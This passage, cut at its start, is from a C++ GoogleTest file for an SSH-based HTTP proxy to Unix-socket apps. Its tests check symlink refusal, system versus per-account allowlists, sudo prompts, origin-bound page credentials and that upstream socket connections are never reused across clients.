                             linked.string() + "\n" + linked_below.string() + "\n" + real_below.string() + "\n", 0,
                             0644);
  target = pool(server, account.name, layout);
  ASSERT_NE(target, nullptr);
  const Answered reached = curl_answering_sudo(target, url(linked), account.password);
  EXPECT_EQ(reached.questions, 1);
  EXPECT_EQ(reached.fetched.out.rfind("HTTP/1.1 200 OK\r\n", 0), 0u) << reached.fetched.out;
  EXPECT_TRUE(ends_with(reached.fetched.out, app.body())) << reached.fetched.out;

  const Answered refused = curl_answering_sudo(target, url(linked_below), account.password);
  EXPECT_LE(refused.questions, 1);  // sudo may still know the password
  const std::string& link_page = refused.fetched.out;
  EXPECT_EQ(link_page.rfind("HTTP/1.1 502 Socket Path Passes Through a Symbolic Link\r\n", 0), 0u) << link_page;
  EXPECT_TRUE(has(link_page, "TovelSSH-Proxy-Failure: symbolic-link\r\n")) << link_page;
  EXPECT_TRUE(has(link_page, "TovelSSH-Proxy-Failure-Path: " + real_below.string() + "\r\n")) << link_page;
  EXPECT_TRUE(has(link_page, "list its path without links, " + real_below.string())) << link_page;
  const Answered without_links = curl_answering_sudo(target, url(real_below), account.password);
  EXPECT_TRUE(ends_with(without_links.fetched.out, second.body())) << without_links.fetched.out;

  // The sudo question cancelled, on a connection of its own.
  target = pool(server, account.name, layout);
  ASSERT_NE(target, nullptr);
  const Answered cancelled = curl_answering_sudo(target, url(linked), std::nullopt);
  EXPECT_EQ(cancelled.questions, 1);
  EXPECT_EQ(cancelled.fetched.out.rfind("HTTP/1.1 502 Access Not Granted\r\n", 0), 0u) << cancelled.fetched.out;
  EXPECT_TRUE(has(cancelled.fetched.out, "TovelSSH-Proxy-Failure: access-not-granted\r\n")) << cancelled.fetched.out;
}

// Root's app on a socket in a folder of /run that only root may search, as
// services keep theirs: the account cannot look the path up, so on the
// system allowlist the sudo question comes and root's bridge reaches the
// app; on the account's allowlist alone the page says which allowlist opens
// it.
TEST_F(SocketTargets, RootsSocketInARootOnlyFolderOfRun) {
  const tc::test::TestUser account = tc::test::test_user(3);  // sudo with a password
  ServerLayout layout(account.name);
  const tc::test::RunFolder folder(0, 0, 0700);
  if (folder.path().empty()) GTEST_SKIP() << "needs root to make a folder in /run";
  const std::filesystem::path socket = folder.path() / "app.sock";
  UnixHttpService app(socket, 0, 0600);
  ASSERT_TRUE(app.listening());
  const BothRoads roads(layout);
  const std::string url = "http://" + socket_testing::host_of(socket) + "/";

  socket_testing::write_file(layout.folder() / "config" / "tovelssh" / "http-unix.allow", socket.string() + "\n",
                             layout.uid(), 0644);
  TovelSSHSessionPool* target = pool(*roads.direct, account.name, layout);
  ASSERT_NE(target, nullptr);
  const Answered own = curl_answering_sudo(target, url, account.password);
  EXPECT_EQ(own.questions, 0);
  EXPECT_EQ(own.fetched.out.rfind("HTTP/1.1 502 Socket Needs the System Allowlist\r\n", 0), 0u) << own.fetched.out;

  socket_testing::write_file(layout.system_allowlist(), socket.string() + "\n", 0, 0644);
  for (const tc::test::SshServer* road : roads.servers()) {
    target = pool(*road, account.name, layout);
    ASSERT_NE(target, nullptr);
    const Answered reached = curl_answering_sudo(target, url, account.password);
    EXPECT_EQ(reached.questions, 1);
    EXPECT_EQ(reached.fetched.out.rfind("HTTP/1.1 200 OK\r\n", 0), 0u) << reached.fetched.out;
    EXPECT_TRUE(ends_with(reached.fetched.out, app.body())) << reached.fetched.out;
    auto listed = bridges(target);
    ASSERT_TRUE(listed && listed->bridges.size() == 1);
    EXPECT_TRUE(listed->bridges[0].privileged);
  }
}

// A page's own credentials (bound to its socket's origin) reach the sockets
// of the same owner, and not root's.
TEST_F(SocketTargets, PagesReachSocketsOfTheirOwnOwnerOnly) {
  const std::string& user = socket_user();
  ServerLayout layout(user);
  UnixHttpService app(layout.app_socket(), layout.uid(), 0600);
  UnixHttpService second(layout.second_socket(), layout.uid(), 0600);
  UnixHttpService root_app(layout.root_socket(), 0, 0600);
  ASSERT_TRUE(app.listening() && second.listening() && root_app.listening());
  tc::test::SshServerOptions options;
  options.config = layout.sshd_lines();
  tc::test::SshServer server(options);
  TovelSSHSessionPool* target = pool(server, user, layout);
  ASSERT_NE(target, nullptr);
  const StartedProxy started = start_proxy(target);
  TovelSSHHTTPProxy* proxy = started.proxy;
  ASSERT_NE(proxy, nullptr);
  const std::string origin = "http://" + socket_testing::host_of(layout.app_socket());
  ASSERT_TRUE(tovelssh_http_proxy_add_origin_credentials(proxy, "page", 4, "page-secret", 11, origin.data(),
                                                         origin.size(), 601));
  auto added = log_->completion(601);
  ASSERT_TRUE(added && added->domain == 0) << added->message;

  // The status and body of a request with the credentials.
  auto fetch_as = [&](const std::string& credential, const std::filesystem::path& socket) {
    return tc::test::run_command({"/usr/bin/curl", "-sS", "--max-time", "30", "-w", " %{http_code}", "--proxy",
                                  started.address, "--proxy-user", credential,
                                  "http://" + socket_testing::host_of(socket) + "/"})
        .out;
  };
  // The browser loads the page, then the page asks its neighbours.
  EXPECT_EQ(fetch_as("browser:proxy-secret", layout.app_socket()), app.body() + " 200");
  EXPECT_EQ(fetch_as("page:page-secret", layout.second_socket()), second.body() + " 200");
  const std::string refused = fetch_as("page:page-secret", layout.root_socket());
  EXPECT_TRUE(ends_with(refused, " 403")) << refused;
  EXPECT_EQ(refused.find(root_app.body()), std::string::npos);

  close_proxy(proxy);
}

// A socket app's connection (here one that keeps its connections) is never
// handed to the proxy's next client when its client leaves: not one opened
// under a relay policy (a POST while the socket's owner was not known yet),
// not one opened without.
TEST_F(SocketTargets, SocketUpstreamsAreNeverHandedOver) {
  const std::string& user = socket_user();
  ServerLayout layout(user);
  web_app::WebApp app(layout.app_socket().string(), layout.uid());
  ASSERT_TRUE(app.listening());
  tc::test::SshServerOptions options;
  options.config = layout.sshd_lines();
  tc::test::SshServer server(options);
  TovelSSHSessionPool* target = pool(server, user, layout);
  ASSERT_NE(target, nullptr);
  const StartedProxy started = start_proxy(target);
  ASSERT_NE(started.proxy, nullptr);
  const int port = std::stoi(started.address.substr(started.address.rfind(':') + 1));
  const std::string url = "http://" + socket_testing::host_of(layout.app_socket());
  const std::string head = " HTTP/1.1\r\nHost: app\r\nProxy-Authorization: Basic " +
                           tc::test::base64_encode("browser:proxy-secret") + "\r\n";
  // The app's number of the connection that answered /peer, after the
  // earlier requests on the same client.
  auto peer = [&](const LocalClient& client, const std::vector<std::string>& before) {
    std::string answer;
    for (const std::string& request : before) {
      if (!client.send(request)) return std::string("(send failed)");
      answer = proxy_testing::read_until(client, "0\r\n\r\n");
      if (answer.rfind("HTTP/1.1 200 ", 0) != 0) return answer;
    }
    if (!client.send("GET " + url + "/peer" + head + "\r\n")) return std::string("(send failed)");
    answer = proxy_testing::read_until(client, "0\r\n\r\n");
    const size_t body = answer.find("\r\n\r\n");
    return body == std::string::npos ? answer : answer.substr(body + 4);
  };
  auto leave = [](const LocalClient& client) {
    client.shut_write();
    return engine_testing::wait_until([&] { return proxy_testing::closed_now(client); });
  };
  const std::string post = "POST " + url + "/echo" + head + "Content-Length: 2\r\n\r\nhi";
  for (const auto& before : {std::vector<std::string>{post}, std::vector<std::string>{}}) {
    LocalClient first(port);
    const std::string used = peer(first, before);
    ASSERT_TRUE(leave(first));
    LocalClient next(port);
    EXPECT_NE(peer(next, {}), used) << (before.empty() ? "plain GET" : "after a POST under a relay policy");
  }
  close_proxy(started.proxy);
}

}  // namespace
